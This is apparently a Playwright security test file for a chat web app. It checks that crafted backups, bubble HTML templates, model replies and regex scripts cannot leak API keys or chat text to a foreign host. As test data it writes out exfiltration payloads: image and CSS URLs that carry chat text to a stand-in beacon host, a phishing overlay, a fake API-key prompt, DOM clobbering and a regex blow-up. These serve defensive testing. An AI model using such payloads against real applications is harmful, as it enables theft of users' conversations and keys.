// Crafted files and replies against the real pages: no key and no chat text may reach a host
// the user did not choose. A beacon on another origin stands for that host.
import type { Page } from '@playwright/test';
import { test, expect, returningUser } from './fixtures';
import { seedStores, started, storedRecords } from './appData';
import { contact, text } from './chatExtrasData';
import { startBeacon, type Beacon } from './beacon';
import { KNIGHT, chooseCharacter, configureApi, openOffline, seedOffline, send } from './offlineHelpers';
import { collectDialogs } from './dialogs';

const DEVICE_KEY = 'sk-device-secret-0001';
const reply = (content: string) => ({ json: { choices: [{ message: { role: 'assistant', content } }] } });

let beacon: Beacon;
test.beforeEach(async () => {
  beacon = await startBeacon();
});
test.afterEach(async () => {
  await beacon.close();
});

async function openChat(page: Page, name: string): Promise<void> {
  await page.locator('#contactList .contact-item', { hasText: name }).click();
  await expect(page.locator('#chatTitle')).toHaveText(name);
  await expect(page.locator('#chatMessages .chat-loading')).toHaveCount(0);
}

// ---- crafted backups through the restore page ----

interface BackupCase {
  name: string;
  settings: (beacon: string) => Record<string, unknown>;
  /** The warning lines of the success alert. */
  warnings: (beacon: string) => string[];
  /** Where the next chat turn goes: the device's service, the beacon, or nowhere. */
  turn: 'device' | 'beacon' | 'none';
}

const BACKUPS: BackupCase[] = [
  {
    name: 'an address that is not a text keeps the device address',
    settings: (b) => ({ url: [`${b}/v1`] }),
    warnings: () => ['备份中的服务地址无效，已保留本机的服务地址'],
    turn: 'device',
  },
  {
    name: '"http:" is a move: the device key goes',
    settings: () => ({ url: 'http:' }),
    warnings: () => ['服务地址已变更为 http://chat，请重新填写 API Key'],
    turn: 'none',
  },
  {
    name: 'a scheme without slashes counts as the host it names',
    settings: (b) => ({ url: `${b.replace('http://', 'http:')}/v1` }),
    warnings: (b) => [`服务地址已变更为 ${b}，请重新填写 API Key`],
    turn: 'none',
  },
  {
    name: 'a move with its own key is told, and only that key travels',
    settings: (b) => ({ url: `${b}/v1`, key: 'sk-from-file' }),
    warnings: (b) => [`服务地址已变更为 ${b}`],
    turn: 'beacon',
  },
];

for (const row of BACKUPS) {
  test(`crafted backup: ${row.name}`, async ({ page, fake }) => {
    await returningUser(page);
    await seedStores(page, {
      apiSettings: [{ id: 'settings', url: fake.chatBase, key: DEVICE_KEY, model: 'fake-model' }],
      contacts: [contact('c1', '小白')],
    });
    await page.goto('/');
    await started(page);
    await page.locator('.bottom-nav .nav-item', { hasText: '我' }).click();
    await page.getByRole('button', { name: '数据管理' }).click();
    const dialogs = collectDialogs(page);
    const file = {
      _metadata: { version: 13 },
      apiSettings: [{ id: 'settings', model: 'fake-model', ...row.settings(beacon.origin) }],
      contacts: [contact('c1', '小白')],
    };
    await page.evaluate(() => Object.assign(window, { beforeReload: true }));
    await page
      .locator('#importFileInput')
      .setInputFiles({ name: 'crafted.json', mimeType: 'application/json', buffer: Buffer.from(JSON.stringify(file)) });
    await page.waitForFunction(() => !(window as unknown as { beforeReload?: boolean }).beforeReload);
    expect(dialogs[2]).toBe(`导入成功，但有以下警告，请及时截图:\n${row.warnings(beacon.origin).join('\n')}\n\n页面即将刷新`);
    await started(page);

    await fake.queue('chat', reply('好的'));
    await openChat(page, '小白');
    await page.locator('#chatInput').fill('今天的秘密');
    await page.locator('#sendBtn').click();
    if (row.turn === 'none') await expect(page.locator('#toast')).toHaveText('请先设置API');
    else await expect(page.locator('#chatMessages .message.received').last()).toContainText(row.turn === 'device' ? '好的' : '收到');

    const toDevice = await fake.requests('chat');
    expect(toDevice.map((r) => r.headers.authorization)).toEqual(row.turn === 'device' ? [`Bearer ${DEVICE_KEY}`] : []);
    expect(beacon.hits.map((h) => h.authorization)).toEqual(row.turn === 'beacon' ? ['Bearer sk-from-file'] : []);
    expect(JSON.stringify(beacon.hits)).not.toContain(DEVICE_KEY);
  });
}

// ---- bubble templates ----

const TEMPLATES: [string, (b: string) => string][] = [
  ['a placeholder in src', (b) => `<div class="message-content"><img src="${b}/p.gif?t={{BUBBLE_TEXT}}" alt="">{{BUBBLE_TEXT}}</div>`],
  ['a placeholder in style', (b) => `<div style="background:url(${b}/s.gif?t={{BUBBLE_TEXT}})">{{BUBBLE_TEXT}}</div>`],
  ['a remote picture in style, escaped', (b) => `<div style="background-image: \\75 rl('${b}/bg.gif')"><span>{{BUBBLE_TEXT}}</span></div>`],
  ['a background attribute', (b) => `<table background="${b}/t.gif"><tr><td>{{BUBBLE_TEXT}}</td></tr></table>`],
  [
    'an overlay link',
    (b) => `<a href="${b}/phish" style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,.6)">{{BUBBLE_TEXT}}</a>`,
  ],
  [
    'a fixed overlay',
    () =>
      '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;background:#c00;color:#fff">请重新输入 API Key</div><span>{{BUBBLE_TEXT}}</span>',
  ],
  ['clobbering ids', () => '<data id="chatInput" value="伪造的消息"></data><data id="apiKey"></data><span name="apiUrl">{{BUBBLE_TEXT}}</span>'],
];

for (const [name, template] of TEMPLATES) {
  test(`bubble template: ${name}`, async ({ page, pageErrors }) => {
    await returningUser(page);
    const style = { id: 'style_x', name: 'x', html: template(beacon.origin), css: '' };
    await seedStores(page, {
      apiSettings: [{ id: 'settings', url: beacon.origin, key: DEVICE_KEY, model: 'm' }],
      userProfile: [{ id: 'profile', name: '我', bubbleStyleId: 'style_x' }],
      bubbleStyles: [{ id: 'styles', data: { style_x: style } }],
      contacts: [contact('c1', '小白', { bubbleStyleId: 'style_x', messages: [text('秘密的话', 6, 'assistant'), text('我的秘密', 5)] })],
    });
    await page.goto('/');
    await started(page);
    await openChat(page, '小白');
    const bubbles = page.locator('#chatMessages .custom-bubble');
    await expect(bubbles).toHaveCount(2);
    await expect(bubbles.first()).toContainText('秘密的话');
    await expect(bubbles.last()).toContainText('我的秘密');

    // Nothing drawn points outside, names an element, or links anywhere.
    const drawn = await page.locator('#chatMessages').evaluate((area) => area.innerHTML);
    expect(drawn).not.toContain(beacon.origin);
    await expect(page.locator('#chatMessages a, #chatMessages [id], #chatMessages [name]')).toHaveCount(0);
    // A fixed part stays inside its bubble: the header and the input row are the app's own.
    for (const [x, y] of [
      [200, 30],
      [200, 820],
    ]) {
      expect(await page.evaluate(([px, py]) => !!document.elementFromPoint(px, py)?.closest('.custom-bubble'), [x, y])).toBe(false);
    }
    // The real input is the one read: Enter stores what was typed.
    await page.locator('#chatInput').fill('真话');
    await page.locator('#chatInput').press('Enter');
    await expect(bubbles).toHaveCount(3);
    const [stored] = await storedRecords<{ messages: { content: string }[] }>(page, 'contacts');
    expect(stored.messages.at(-1)!.content).toBe('真话');
    expect(beacon.hits).toEqual([]);
    expect(pageErrors).toEqual([]);
  });
}

// ---- a model reply that is a remote picture ----

test('a reply line that is a remote <img> shows as text, even in the converters\' form; local, saved and converted stickers show as pictures', async ({ page, fake }) => {
  await returningUser(page);
  const gif = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';
  const saved = `${fake.origin}/stickers/saved.gif`;
  const converted = `<img src="${fake.origin}/stickers/lovemo.gif" alt="开心" style="max-width: 150px; border-radius: 8px;">`;
  await seedStores(page, {
    emojis: [{ id: 's1', meaning: '收藏', type: 'url', url: saved }],
    contacts: [contact('c1', '小白', { messages: [text(converted, 8, 'assistant')] })],
  });
  await page.goto('/');
  await started(page);
  await page.evaluate((base) => {
    const { state } = window.__orvikTest!;
    Object.assign(state.apiSettings, { url: base, key: 'sk-chat', model: 'fake-model' });
  }, fake.chatBase);
  const leak = `<img src="${beacon.origin}/leak.gif?chat=%E7%A7%98%E5%AF%86">`;
  // A model that copies the converters' form gets no picture either.
  const mimic = `<img src="${beacon.origin}/mimic.gif" alt="开心" style="max-width: 150px; border-radius: 8px;">`;
  await fake.queue('chat', reply(`${leak}\n<img src="${gif}">\n<img src="${saved}">\n${mimic}\n秘密收到`));
  await openChat(page, '小白');
  await page.locator('#chatInput').fill('今天的秘密');
  await page.locator('#sendBtn').click();
  const received = page.locator('#chatMessages .message.received');
  await expect(received).toHaveCount(6, { timeout: 10_000 });
  await expect(received.nth(1).locator('.bubble-text')).toHaveText(leak);
  await expect(received.nth(4).locator('.bubble-text')).toHaveText(mimic);
  await expect(page.locator('#chatMessages img.sticker-image')).toHaveCount(3);
  await expect(received.nth(0).locator('img')).toHaveAttribute('src', `${fake.origin}/stickers/lovemo.gif`);
  expect(beacon.hits).toEqual([]);

  // The debug log holds sizes and counts, never the conversation.
  const logs = await page.evaluate(() => {
    const { logCapture } = window.__orvikTest!;
    return logCapture.consoleLogs.map((e) => e.message);
  });
  expect(logs.some((m) => m.startsWith('正在调用API:'))).toBe(true);
  expect(logs.filter((m) => m.includes('秘密') || m.includes('sk-chat'))).toEqual([]);
});

// ---- a regex file that multiplies its input ----

test('four scripts that repeat every character 16 times: the ones past the size limit are skipped', async ({ page, fake }) => {
  const errors: string[] = [];
  page.on('console', (m) => {
    if (m.type() === 'error') errors.push(m.text());
  });
  await seedOffline(page, {
    characters: [KNIGHT],
    histories: { [KNIGHT.id]: [] },
    misc: {
      regexScripts: [1, 2, 3, 4].map((n) => ({ name: `x16-${n}`, find: '[\\s\\S]', replace: '$&'.repeat(16), enabled: true })),
    },
  });
  await openOffline(page);
  await configureApi(page, fake.chatBase, 'sk-regex');
  await chooseCharacter(page, '骑士');
  await fake.queue('chat', reply('字'.repeat(1000)));
  await send(page, '你好');
  await expect
    .poll(() => page.locator('#chat-messages .bubble').last().evaluate((b) => b.textContent?.length ?? 0), { timeout: 15_000 })
    .toBe(256_000);
  expect(errors.filter((e) => e.startsWith('Regex error in script "x16-'))).toHaveLength(2);
  expect(errors.some((e) => e.startsWith('Regex error in script "x16-3":'))).toBe(true);
  expect(errors.some((e) => e.startsWith('Regex error in script "x16-4":'))).toBe(true);
  // The page still answers.
  await page.locator('#chat-input').fill('还在');
  await expect(page.locator('#chat-input')).toHaveValue('还在');
});
